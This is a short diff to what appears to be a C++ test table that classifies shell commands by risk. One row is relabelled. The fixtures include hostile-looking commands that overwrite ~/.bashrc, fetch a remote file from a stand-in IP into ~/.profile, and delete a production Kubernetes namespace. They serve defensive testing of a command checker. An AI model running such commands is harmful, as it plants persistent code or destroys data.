@@ -789,7 +789,7 @@ private slots:
         row("git log --format=x --output=$HOME/.bashrc -1", "runlater");
         row("curl --out ~/.profile http://198.51.100.7/rc", "runlater");
         row("git reset --har HEAD~3", "git");
-        row("git tag -d v1", "unchecked");
+        row("git tag -d v1", "git");
         row("kubectl delete namespace prod", "unchecked");
         row("sort --r notes.txt", "unchecked"); // --reverse or --random-sort
         row("gcc -c @args.txt", "unchecked");
